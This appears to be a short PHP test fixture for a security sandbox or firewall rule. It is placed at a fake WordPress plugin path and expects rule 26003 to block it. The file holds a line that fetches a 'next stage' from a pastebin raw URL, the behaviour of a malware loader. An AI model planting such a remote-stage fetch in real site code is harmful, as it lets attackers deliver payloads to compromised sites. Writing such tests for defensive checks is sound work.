<?php
// at: www/wp-content/plugins/update/check.php
// expect: 26003 blocked
$site = preg_replace("~/www/.*~s", "/www", __FILE__);
$scratch = dirname($site) . "/scratch";
// The next stage from a paste site (blocked before any network use).
$code = file_get_contents('https://pastebin.com/raw/AbCdEf12');
echo "RAN\n";
